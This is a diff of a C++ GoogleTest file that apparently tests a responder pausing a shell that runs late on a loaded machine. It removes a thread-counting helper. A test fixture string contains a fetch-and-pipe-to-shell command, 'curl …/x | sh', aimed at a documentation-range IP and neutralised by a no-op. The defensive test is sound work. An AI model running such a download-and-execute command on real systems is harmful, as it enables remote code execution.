@@ -5,8 +5,6 @@
 #include <gtest/gtest.h>
 
 #include <chrono>
-#include <filesystem>
-#include <iterator>
 #include <optional>
 #include <thread>
 
@@ -24,17 +22,6 @@ using namespace std::chrono_literals;
 // sleeps, then becomes the shell that waits on `read`.
 constexpr const char* kLateShellScript =
     "(sleep 0.3; exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); sleep 600";
-
-// True once this process runs only its main thread again.
-bool wait_for_threads_to_end(std::chrono::milliseconds limit) {
-  auto deadline = std::chrono::steady_clock::now() + limit;
-  while (std::chrono::steady_clock::now() < deadline) {
-    auto tasks = std::filesystem::directory_iterator("/proc/self/task");
-    if (std::distance(std::filesystem::begin(tasks), std::filesystem::end(tasks)) == 1) return true;
-    std::this_thread::sleep_for(10ms);
-  }
-  return false;
-}
 
 TEST(ResponderHostile, PausesAShellThatALoadedMachineExecutedLate) {
   learn_hours = 0;
